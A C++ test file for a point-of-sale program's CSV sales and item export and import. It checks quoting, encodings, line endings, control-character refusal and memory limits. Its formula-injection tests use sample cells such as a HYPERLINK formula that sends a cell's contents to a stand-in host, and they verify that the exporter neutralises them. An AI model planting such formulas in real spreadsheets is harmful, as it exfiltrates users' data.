// The sales and item exports of the data export form through the program's wiring:
// the column picker driven offscreen, the files read back with Python's csv module.
#include <QApplication>
#include <QDateEdit>
#include <QElapsedTimer>
#include <QFileDialog>
#include <QListWidget>
#include <QPushButton>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

#include "SetupFixture.h"
#include "ScreenTestGuard.h"
#include "bpl/data/ZelData.h"
#include "bpl/settings/CliConfig.h"
#include "bpl/setup/ZelCsvFiles.h"
#include "bpl/setup/ZelItemEdit.h"
#include "common/Currency.h"
#include "ui/setup/DataExport.h"

namespace {
using namespace setuptest;

struct SalesCsv : SetupFixture {
    std::unique_ptr<TfExport> made;
    std::vector<std::string> opened;    // files handed to the shell open
    std::vector<std::string> titles;    // answers to "Enter exported name", in order

    void SetUp() override {
        SetupFixture::SetUp();
        Start();
        Welcome().Links.ShellOpen = [this](const std::string& f) {
            opened.push_back(f);
            return true;
        };
        Hub().OnKeyBoardText = [this](const std::string& in, int, const std::string& title, bool) {
            EXPECT_EQ(title, "Enter exported name");
            if (titles.empty()) return in;
            std::string t = titles.front();
            titles.erase(titles.begin());
            return t;
        };
        Config().ExcelExport = TCfgExcelExport();
        Config().UI.LastCsvPluFields.clear();
        Config().UI.LastCsvFile.clear();
    }
    void TearDown() override {
        made.reset();
        SetupFixture::TearDown();
    }
    TfExportForm& Open(int Page) {
        made = Welcome().Links.MakeExport(&Welcome());
        auto* f = dynamic_cast<TfExportForm*>(made.get());
        EXPECT_NE(f, nullptr);
        f->SelectPage(Page);
        f->show();
        QApplication::processEvents();
        return *f;
    }
    static std::vector<std::string> Texts(QListWidget* l) {
        std::vector<std::string> t;
        for (int i = 0; i < l->count(); ++i) t.push_back(l->item(i)->text().toStdString());
        return t;
    }
    static void Select(QListWidget* l, const std::string& text) {
        const auto found = l->findItems(QString::fromStdString(text), Qt::MatchExactly);
        ASSERT_EQ(found.size(), 1) << text;
        l->setCurrentItem(found.front());
        found.front()->setSelected(true);
    }
    void Export(TfExportForm& f, const std::string& field, const std::string& title) {
        Select(f.lbExcelRelevant, field);
        titles.push_back(title);
        f.btnExcelRight->click();
    }
    // The rows of a file as Python's csv reads them, cells joined by "|".
    std::vector<std::string> Csv(const std::string& path) {
        return PythonLines("import csv,sys\n"
                           "for r in csv.reader(open(sys.argv[1], newline='', encoding='cp1252')):\n"
                           "  print('|'.join(r))\n",
                           {path});
    }
    void Sale(const std::string& number, const std::string& type, const std::string& date,
              const std::vector<std::vector<std::string>>& lines) {
        DM->AppendRecord(DM->tPosHead, {"NUMBER", "TR_TYPE", "INVTOTAL", "INVDATE", "CCARD1_NUM"},
                         {number, type, "10", date, "4111111111111111"});
        for (const auto& l : lines)
            DM->AppendRecord(DM->tPosLine, {"TRSNUM", "CODE", "DESC", "LINETOT", "LCOND"}, {number, l[0], l[1], l[2], l[3]});
    }
};

// Worked by hand: sale 101 (PUR) of three lines, 102 (LBY) of one, 100 before the range.
TEST_F(SalesCsv, TheExportedColumnsWorkedByHand) {
    Sale("      100", "PUR", "20261212", {{"9", "Old", "1", "F"}});
    Sale("      101", "PUR", "20261214", {{"1", "Tea, green", "5.5", "F"}, {"2", "Muffin", "5.5", "F"}, {"3", "Soy", "0.6", "T"}});
    Sale("      102", "lby", "20261214", {{"4", "Say \"hi\"", "12", "F"}});
    TfExportForm& f = Open(4);
    f.dtExcelStart->setDate(QDate(2026, 12, 13));
    f.dtExcelEnd->setDate(QDate(2026, 12, 14));
    Export(f, "NUMBER", "Sale");
    Export(f, "TR_TYPE", "TR_TYPE");
    Export(f, "CODE", "Code");
    Export(f, "DESC", "Item");
    Export(f, "LINETOT", "Total");
    titles = {"Note"};
    f.Button5->click();
    f.Button5->click();   // no title given: drawn "BLANK"
    EXPECT_EQ(Texts(f.lbExcelExported), (std::vector<std::string>{"Sale", "TR_TYPE", "Code", "Item", "Total", "Note", "BLANK"}));
    EXPECT_EQ(f.ExcelColumns().Names(),
              (std::vector<std::string>{"NUMBER", "TR_TYPE", "CODE", "DESC", "LINETOT", "!blank 0", "!blank 1"}));
    SavePicture(&f, "export-excel.png");
    f.btnExcel->click();
    ASSERT_EQ(opened, std::vector<std::string>{JoinPath(TerminalDir(), "sales.csv")});
    const std::string raw = postest::ReadFile(opened[0]);
    EXPECT_NE(raw.find(",    5.50,"), std::string::npos) << raw;   // "%8.2f", bare
    EXPECT_EQ(Csv(opened[0]), (std::vector<std::string>{"Sale|TR_TYPE|Code|Item|Total|Note|!blank 1",
                                                        "102|lby|4|Say \"hi\"|   12.00||",
                                                        "101|Purchase|1|Tea, green|    5.50||",
                                                        "||2|Muffin|    5.50||",
                                                        "||3|Soy|    0.60||"}));
    // the condiment skipped
    f.chExcelSkipPrep->setChecked(true);
    f.btnExcel->click();
    EXPECT_EQ(Csv(opened[1]).size(), 4u);
    EXPECT_TRUE(Config().UI.UtilExcelSkipPreps);
}

// Sale 103, 20.00 paid in two parts: 8.00 by card on a record of its own, then 12.00 cash,
// which alone is on the sale's record. Its tender columns are every payment's, as its
// part-payment rows give them.
TEST_F(SalesCsv, APartPaidSaleShowsEveryPayment) {
    DM->AppendRecord(DM->tPosHead, {"NUMBER", "TR_TYPE", "INVTOTAL", "INVDATE", "CCARD1_AMT"},
                     {"      104", "DPY", "0", "20261214", "8"});
    DM->AppendRecord(DM->tPosHead, {"NUMBER", "TR_TYPE", "INVTOTAL", "INVDATE", "CASH_AMT"},
                     {"      103", "PUR", "20", "20261214", "12"});
    DM->AppendRecord(DM->tPosLine, {"TRSNUM", "CODE", "DESC", "LINETOT"}, {"      103", "9", "Toast", "20"});
    for (const auto& [code, amount] : {std::pair{"PPCARD1", "8"}, std::pair{"PPCASH", "12"}})
        DM->AppendRecord(DM->tPosLine, {"TRSNUM", "CODE", "PRICE", "PSTATUS"}, {"      103", code, amount, "PP"});
    TfExportForm& f = Open(4);
    f.dtExcelStart->setDate(QDate(2026, 12, 14));
    f.dtExcelEnd->setDate(QDate(2026, 12, 14));
    Export(f, "NUMBER", "Sale");
    Export(f, "CODE", "Code");
    Export(f, "CASH_AMT", "Cash");
    Export(f, "CCARD1_AMT", "Card");
    f.btnExcel->click();
    ASSERT_EQ(opened.size(), 1u);
    EXPECT_EQ(Csv(opened[0]), (std::vector<std::string>{"Sale|Code|Cash|Card", "103|9|   12.00|    8.00", "|PPCARD1||",
                                                        "|PPCASH||"}));
}

// The picker: a field moved back returns to its place; ">>" and "<<"; the choice and the
// titles come back when the page is shown again, even after an empty range.
TEST_F(SalesCsv, ThePickerRemembersTheChoice) {
    Config().ExcelExport.ExcludedFields.clear();
    TfExportForm& f = Open(4);
    const std::vector<std::string> offered = Texts(f.lbExcelRelevant);
    for (int n = 1; n <= 6; ++n)
        EXPECT_EQ(std::count(offered.begin(), offered.end(), "CCARD" + std::to_string(n) + "_NUM"), 0);
    EXPECT_EQ(std::count(offered.begin(), offered.end(), "CODE"), 1);
    EXPECT_EQ(std::count(offered.begin(), offered.end(), "NUMBER"), 1);
    Export(f, "INVTOTAL", "Total");
    Select(f.lbExcelExported, "Total");
    f.btnExcelLeft->click();
    // back in its place, drawn with its title
    std::vector<std::string> back = offered;
    *std::find(back.begin(), back.end(), "INVTOTAL") = "Total";
    EXPECT_EQ(Texts(f.lbExcelRelevant), back);
    f.Button3->click();
    EXPECT_TRUE(Texts(f.lbExcelRelevant).empty());
    EXPECT_EQ(Texts(f.lbExcelExported).size(), offered.size());
    f.Button4->click();
    EXPECT_EQ(Texts(f.lbExcelRelevant), back);
    Export(f, "NUMBER", "Sale");
    titles = {"Gap"};
    f.Button5->click();
    Export(f, "Total", "Amount");
    f.dtExcelStart->setDate(QDate(2001, 1, 1));
    f.dtExcelEnd->setDate(QDate(2001, 1, 2));
    messages.clear();
    f.btnExcel->click();
    EXPECT_EQ(messages, std::vector<std::string>{"Sorry: Nothing to export for the date range given"});
    EXPECT_TRUE(opened.empty());
    EXPECT_FALSE(fs::exists(JoinPath(TerminalDir(), "sales.csv")));
    made.reset();
    TfExportForm& again = Open(4);
    EXPECT_EQ(Texts(again.lbExcelExported), (std::vector<std::string>{"Sale", "Gap", "Amount"}));
    EXPECT_EQ(again.ExcelColumns().Names(), (std::vector<std::string>{"NUMBER", "!blank 0", "INVTOTAL"}));
}

// plu.csv: the header alone without data; with data a caption holding a comma is quoted.
TEST_F(SalesCsv, TheItemExport) {
    postest::WriteFile(dir.file("tea.csv"), "plu_num,caption,price1\r\nTG1,\"Tea, green\",3.20\r\n");
    ImportPLUsFromCsvFile(dir.file("tea.csv"));
    Config().UI.LastCsvPluFields = "plu_num,caption,price1,dept";
    const auto save = [this](const std::string& path) {
        uitest::WhenReady([] { return qobject_cast<QFileDialog*>(QApplication::activeModalWidget()) != nullptr; },
                          [path] {
                              auto* d = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
                              EXPECT_EQ(d->objectName(), "dlgSavePlus");
                              d->selectFile(QString::fromStdString(path));
                              QMetaObject::invokeMethod(d, "accept");
                          });
    };
    TfExportForm& f = Open(6);
    EXPECT_EQ(f.chlPluXl->item(0)->text(), "plu_num");
    EXPECT_FALSE(f.chlPluXl->item(1)->flags() & Qt::ItemIsEnabled);
    f.chlPluXl->findItems("dept", Qt::MatchExactly).front()->setCheckState(Qt::Unchecked);
    SavePicture(&f, "export-pluxl.png");
    yesNoAnswer = false;
    save(dir.file("head.csv"));
    f.RzBitBtn5->click();
    EXPECT_EQ(postest::ReadFile(dir.file("head.csv")), "plu_num,caption,price1\r\n");
    EXPECT_EQ(Config().UI.LastCsvFile, dir.file("head.csv"));
    yesNoAnswer = true;
    save(dir.file("all.csv"));
    f.RzBitBtn5->click();
    const std::string all = postest::ReadFile(dir.file("all.csv"));
    EXPECT_NE(all.find("\r\nTG1,\"Tea, green\",3.20\r\n"), std::string::npos) << all;
    const auto rows = Csv(dir.file("all.csv"));
    EXPECT_NE(std::find(rows.begin(), rows.end(), "TG1|Tea, green|3.20"), rows.end());
    EXPECT_EQ(opened, (std::vector<std::string>{dir.file("head.csv"), dir.file("all.csv")}));
}

// ---- cells a spreadsheet opens: text that reads as a formula is written as text, and the
// item import reads back what the item export wrote.

struct CsvCells : SalesCsv {
    // "Import PLUs from Excel" with the manager's code, the file chosen in the dialog.
    void Import(const std::string& path) {
        uitest::WhenReady([] { return qobject_cast<QFileDialog*>(QApplication::activeModalWidget()) != nullptr; },
                          [path] {
                              auto* d = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
                              d->selectFile(QString::fromStdString(path));
                              QMetaObject::invokeMethod(d, "accept");
                          });
        codes = {"1"};
        Welcome().Item("ImportPLUsfromExcel1")->trigger();
    }
    void ImportText(const std::string& text) {
        postest::WriteFile(dir.file("items.csv"), text);
        Import(dir.file("items.csv"));
    }
    // The item export with data of the names to path, through the export form.
    void ExportItems(const std::string& names, const std::string& path) {
        Config().UI.LastCsvPluFields = names;
        TfExportForm& f = Open(6);
        yesNoAnswer = true;
        uitest::WhenReady([] { return qobject_cast<QFileDialog*>(QApplication::activeModalWidget()) != nullptr; },
                          [path] {
                              auto* d = qobject_cast<QFileDialog*>(QApplication::activeModalWidget());
                              d->selectFile(QString::fromStdString(path));
                              QMetaObject::invokeMethod(d, "accept");
                          });
        f.RzBitBtn5->click();
        made.reset();
    }
    // code|caption|price1 of the items, the caption as Python writes a string literal.
    std::vector<std::string> Items(const std::string& codes) {
        return PythonLines("import dbfread,sys\n"
                           "want = sys.argv[2].split(',')\n"
                           "for r in dbfread.DBF(sys.argv[1],encoding='cp1252'):\n"
                           "  if r['PLU_NUM'].strip() in want:\n"
                           "    print(r['PLU_NUM'].strip()+'|'+repr(r['CAPTION'].rstrip())+'|'+str(r['PRICE1']))\n",
                           {data + "/PLU__100.DBF", codes});
    }
    std::string ItemTable() { return data + "/PLU__100.DBF"; }
};

// Whether a spreadsheet would read the cell as a formula: it starts with one of its leads
// and is not a plain number.
bool ReadsAsFormula(const std::string& cell) {
    if (cell.empty() || std::string("=+-@\t\r").find(cell[0]) == std::string::npos) return false;
    Currency c;
    return !Currency::TryParse(cell, c);
}

// sales.csv: a typed line description and a column title that read as formulas are
// written as text ("'" in front); money keeps its sign and stays a number.
TEST_F(CsvCells, FormulaLookingTextIsWrittenAsTextAndNumbersStayNumbers) {
    Sale("      201", "PUR", "20261214",
         {{"1", "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")", "4", "F"},
          {"2", "+SUM(A1:A9)", "-2.5", "F"},
          {"3", "-x", "1", "F"},
          {"4", "@cmd", "1", "F"},
          {"5", "'=y", "1", "F"},
          {"6", "-2.50", "1", "F"},
          {"7", "'Tis", "1", "F"}});
    TfExportForm& f = Open(4);
    f.dtExcelStart->setDate(QDate(2026, 12, 14));
    f.dtExcelEnd->setDate(QDate(2026, 12, 14));
    Export(f, "DESC", "=1+1");
    Export(f, "LINETOT", "Total");
    f.btnExcel->click();
    ASSERT_EQ(opened.size(), 1u);
    const auto rows = Csv(opened[0]);
    EXPECT_EQ(rows, (std::vector<std::string>{"'=1+1|Total",
                                              "'=HYPERLINK(\"http://x.example/?\"&A1,\"x\")|    4.00",
                                              "'+SUM(A1:A9)|   -2.50",
                                              "'-x|    1.00",
                                              "'@cmd|    1.00",
                                              "''=y|    1.00",
                                              "-2.50|    1.00",
                                              "'Tis|    1.00"}));
    for (const auto& row : rows)
        for (size_t at = 0, bar; at <= row.size(); at = bar + 1) {
            bar = std::min(row.find('|', at), row.size());
            EXPECT_FALSE(ReadsAsFormula(TrimmedText(row.substr(at, bar - at)))) << row;
        }
}

// plu.csv read back by the import: captions that read as formulas, quoted commas, a quoted
// line break and a negative price come back as they were stored.
TEST_F(CsvCells, TheItemExportReadsBackThroughTheImport) {
    const std::vector<std::pair<std::string, std::string>> items = {
        {"F1", "=HYPERLINK(\"\"http://x.example/\"\"&A1,\"\"x\"\")"},
        {"F2", "+1"}, {"F3", "-x"}, {"F4", "@x"}, {"F5", "'=quoted"}, {"F6", "'Tis"},
        {"F7", "Tea, green"}, {"F8", "Line one\r\nLine two"}, {"F9", "-2.50"}};
    std::string file = "plu_num,caption,price1\r\n";
    for (const auto& [code, caption] : items) file += code + ",\"" + caption + "\",-2.50\r\n";
    ImportText(file);
    ASSERT_TRUE(messages.empty()) << messages.front();
    const std::vector<std::string> stored = Items("F1,F2,F3,F4,F5,F6,F7,F8,F9");
    ASSERT_EQ(stored.size(), items.size());
    EXPECT_NE(std::find(stored.begin(), stored.end(), "F8|'Line one\\r\\nLine two'|-2.5"), stored.end());
    EXPECT_NE(std::find(stored.begin(), stored.end(), "F1|'=HYPERLINK(\"http://x.example/\"&A1,\"x\")'|-2.5"), stored.end());

    ExportItems("plu_num,caption,price1", dir.file("out.csv"));
    const std::string written = postest::ReadFile(dir.file("out.csv"));
    EXPECT_NE(written.find("\r\nF8,\"Line one\r\nLine two\",-2.50\r\n"), std::string::npos) << written;
    EXPECT_NE(written.find("\r\nF9,-2.50,-2.50\r\n"), std::string::npos) << written;
    for (const auto& row : Csv(dir.file("out.csv")))
        for (size_t at = 0, bar; at <= row.size(); at = bar + 1) {
            bar = std::min(row.find('|', at), row.size());
            EXPECT_FALSE(ReadsAsFormula(row.substr(at, bar - at))) << row;
        }

    // the captions changed, then the exported file imported: every caption as it was
    std::string changed = "plu_num,caption,price1\r\n";
    for (const auto& item : items) changed += item.first + ",Changed,1\r\n";
    ImportText(changed);
    ASSERT_NE(Items("F1,F2,F3,F4,F5,F6,F7,F8,F9"), stored);
    messages.clear();
    Import(dir.file("out.csv"));
    EXPECT_TRUE(messages.empty()) << messages.front();
    EXPECT_EQ(Items("F1,F2,F3,F4,F5,F6,F7,F8,F9"), stored);
}

// A control character in a value is refused where it stands (its line, its column); a
// bad cell is quoted to 60 characters at most; nothing changes.
TEST_F(CsvCells, ControlBytesAreRefusedWithLineAndColumn) {
    const std::string image = postest::ReadFile(ItemTable());
    const std::string head = "plu_num,caption,price1\r\n";
    const std::string huge(70000, '7');
    const std::string sixty = std::string(60, '7') + "...";
    const struct {
        std::string Text;
        std::string Message;
    } cases[] = {
        {head + "1,Flat\x1bWhite,1\r\n", "Line 2, column 2 (caption): the control character 0x1B cannot be imported."},
        {head + std::string("1,Flat\0White,1\r\n", 16), "Line 2, column 2 (caption): the control character 0x00 cannot be imported."},
        {head + "1,\"Flat\rWhite\",1\r\n", "Line 2, column 2 (caption): the control character 0x0D cannot be imported."},
        {head + "N1,\"two\r\nlines\",1\r\nN2,\"one\r\nand\x07\",1\r\n",
         "Line 5, column 2 (caption): the control character 0x07 cannot be imported."},
        {head + "\x1b" "1,Flat White,1\r\n", "Line 2, column 1 (plu_num): the control character 0x1B cannot be imported."},
        {head + "1,Flat White," + huge + "\r\n", "Line 2: \"" + sixty + "\" is not a number."},
        {"plu_num,CONDIMENT\r\n1,y" + huge + "\r\n", "Line 2: \"y" + sixty.substr(0, 59) + "...\" is not true or false."},
        {head + "1," + huge + ",1\r\n", "Line 2: \"" + sixty + "\" is longer than CAPTION (50)."},
        {head + "1,\"Flat,1\r\n2,White,1\r\n", "Line 2: a double quote is not closed."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Message);
        messages.clear();
        ImportText(c.Text);
        EXPECT_EQ(messages, std::vector<std::string>{"Error: " + c.Message + " Nothing was imported."});
        EXPECT_TRUE(postest::ReadFile(ItemTable()) == image);
    }
}

// ---- the item import reads as it goes and takes the file's encoding

struct CsvImport : CsvCells {
    // code|caption of the items as the table's code page (437) reads them, in UTF-8.
    std::vector<std::string> Captions(const std::string& codes) {
        return PythonLines("import dbfread,sys\n"
                           "want = sys.argv[2].split(',')\n"
                           "for r in dbfread.DBF(sys.argv[1],encoding='cp437'):\n"
                           "  if r['PLU_NUM'].strip() in want:\n"
                           "    print(r['PLU_NUM'].strip()+'|'+r['CAPTION'].rstrip())\n",
                           {ItemTable(), codes});
    }
    static long ProcValue(const std::string& file, const std::string& key) {
        std::istringstream in(postest::ReadFile("/proc/self/" + file));
        for (std::string l; std::getline(in, l);)
            if (l.rfind(key, 0) == 0) return std::stol(l.substr(key.size()));
        return -1;
    }
};

// A 100 MB file whose second line is bad, or whose second line never ends: refused at that
// line, having read a few megabytes of it at most and held no more than that in memory.
TEST_F(CsvImport, ABadLineIsRefusedBeforeTheRestIsRead) {
    const std::string image = postest::ReadFile(ItemTable());
    const std::string path = dir.file("big.csv");
    constexpr size_t kFile = 100u << 20;
    const struct {
        std::string Second;   // the second line, then good lines or its own bytes to the end
        bool Lines;
        std::string Message;
    } cases[] = {
        {"1,Flat White,abc\r\n", true, "Line 2: \"abc\" is not a number."},
        {"1,\"Flat White", false, "Line 2 is longer than 1048576 bytes (a double quote is not closed)."},
        {"1,Flat White,", false, "Line 2 is longer than 1048576 bytes."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Message);
        {
            std::ofstream out(path, std::ios::binary | std::ios::trunc);
            out << "plu_num,caption,price1\r\n" << c.Second;
            const std::string block = c.Lines ? [] {
                std::string b;
                for (int i = 0; i < 20000; ++i) b += "G" + std::to_string(i % 5000) + ",Good item,1.50\r\n";
                return b;
            }()
                                              : std::string(1u << 20, '7');
            for (size_t written = 0; written < kFile; written += block.size()) out << block;
        }
        ASSERT_GE(std::filesystem::file_size(path), kFile);
        postest::WriteFile("/proc/self/clear_refs", "5");   // the peak memory from here
        const long rss = ProcValue("status", "VmRSS:"), read = ProcValue("io", "rchar:");
        messages.clear();
        Import(path);
        EXPECT_EQ(messages, std::vector<std::string>{"Error: " + c.Message + " Nothing was imported."});
        EXPECT_LT(ProcValue("io", "rchar:") - read, 16L << 20) << "bytes read";
        EXPECT_LT(ProcValue("status", "VmHWM:") - rss, 48L << 10) << "kB held";
        EXPECT_TRUE(postest::ReadFile(ItemTable()) == image);
    }
    std::filesystem::remove(path);
}

// The file changed while its rows are written (its last line made bad in place): what is
// written is what was checked, every row of it, and no error claims that nothing was.
TEST_F(CsvImport, WhatIsAppliedIsWhatWasChecked) {
    const std::string path = dir.file("long.csv");
    constexpr int kRows = 40000;
    {
        std::ofstream out(path, std::ios::binary | std::ios::trunc);
        out << "plu_num,caption,price1\r\n";
        for (int i = 0; i < kRows; ++i) out << "K" << 100000 + i << ",Good item,1.50\r\n";
    }
    const auto table = std::filesystem::file_size(ItemTable());
    std::atomic<bool> done{false}, changed{false};
    std::thread other([&] {
        // once rows are being written, the last line's price becomes letters of the same length
        // (polled each millisecond: a spinning poll takes a core from the import it waits on)
        while (!done && std::filesystem::file_size(ItemTable()) < table + (64u << 10))
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
        if (done) return;
        std::fstream f(path, std::ios::binary | std::ios::in | std::ios::out);
        f.seekp(-6, std::ios::end);
        f << "abcd";
        changed = true;
    });
    messages.clear();
    Import(path);
    done = true;
    other.join();
    EXPECT_TRUE(messages.empty()) << messages.front();
    const auto last = PythonLines("import dbfread,sys\n"
                                  "n = 0\n"
                                  "for r in dbfread.DBF(sys.argv[1]):\n"
                                  "  if r['PLU_NUM'].strip().startswith('K1'):\n"
                                  "    n += 1\n"
                                  "    if r['PLU_NUM'].strip() == 'K139999': print('%.2f' % r['PRICE1'])\n"
                                  "print(n)\n",
                                  {ItemTable()});
    EXPECT_EQ(last, (std::vector<std::string>{"1.50", std::to_string(kRows)})) << "changed: " << changed;
    std::filesystem::remove(path);
}

// A caption in cp1252, in UTF-8 and in UTF-8 with its byte-order mark is stored as it
// reads; a character the item table's code page (437) lacks is refused with its line and
// column, nothing stored.
// Lines ended by CR LF, LF or a CR alone (older Macintosh programs) are read alike, a bad
// line named by its number in each.
TEST_F(CsvImport, EveryKindOfLineEndIsRead) {
    const char* kinds[] = {"\r\n", "\n", "\r"};
    for (int n = 0; n < 3; ++n) {
        const std::string end = kinds[n], caption = "Kind " + std::to_string(n);
        SCOPED_TRACE(n);
        for (const std::string& last : {end, std::string()}) {
            messages.clear();
            ImportText("plu_num,caption" + end + "L1," + caption + " one" + end + "L2,\"" + caption + ", two\"" + last);
            EXPECT_TRUE(messages.empty()) << messages.front();
            EXPECT_EQ(Captions("L1,L2"), (std::vector<std::string>{"L1|" + caption + " one", "L2|" + caption + ", two"}));
        }
        const std::string image = postest::ReadFile(ItemTable());
        messages.clear();
        ImportText("plu_num,caption,price1" + end + "L1,One,1" + end + "L2,Two,abc" + end);
        EXPECT_EQ(messages, std::vector<std::string>{"Error: Line 3: \"abc\" is not a number. Nothing was imported."});
        EXPECT_TRUE(postest::ReadFile(ItemTable()) == image);
    }
}

TEST_F(CsvImport, Encodings) {
    const struct {
        std::string Name, Text, Stored, Message;
    } cases[] = {
        {"cp1252", "plu_num,caption\r\nE1,Caf\xE9 cr\xE8me\r\n", "E1|Caf\xC3\xA9 cr\xC3\xA8me", ""},
        {"UTF-8", "plu_num,caption\r\nE2,Tea\r\nE2,Caf\xC3\xA9 cr\xC3\xA8me\r\n", "E2|Caf\xC3\xA9 cr\xC3\xA8me", ""},
        {"UTF-8 with its mark", "\xEF\xBB\xBFplu_num,caption\r\nE3,\"Caf\xC3\xA9, cr\xC3\xA8me\"\r\n", "E3|Caf\xC3\xA9, cr\xC3\xA8me", ""},
        {"UTF-8 beyond cp1252", "plu_num,caption\r\nE4,Caf\xC3\xA9\r\nE5,Om\xCE\xA9\r\n", "",
         "Line 3, column 2 (caption): the character U+03A9 cannot be stored in the item table."},
        {"UTF-8 beyond code page 437", "plu_num,caption\r\nE4,Caf\xC3\xA9\r\nE5,5 \xE2\x82\xAC\r\n", "",
         "Line 3, column 2 (caption): the character '\x80' cannot be stored in the item table."},
        {"cp1252 beyond code page 437", "plu_num,caption\r\nE4,Caf\xE9\r\nE5,5 \x80\r\n", "",
         "Line 3, column 2 (caption): the character '\x80' cannot be stored in the item table."},
        {"not UTF-8 after UTF-8", "plu_num,caption\r\nE4,Caf\xC3\xA9\r\nE5,Caf\xE9\r\n", "",
         "Line 3, column 2 (caption): the text is not UTF-8 as the rest of the file is."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        const std::string image = postest::ReadFile(ItemTable());
        messages.clear();
        ImportText(c.Text);
        if (c.Message.empty()) {
            EXPECT_TRUE(messages.empty()) << messages.front();
            EXPECT_EQ(Captions(c.Stored.substr(0, 2)), std::vector<std::string>{c.Stored});
        } else {
            EXPECT_EQ(messages, std::vector<std::string>{"Error: " + c.Message + " Nothing was imported."});
            EXPECT_TRUE(postest::ReadFile(ItemTable()) == image);
        }
    }
}

} // namespace
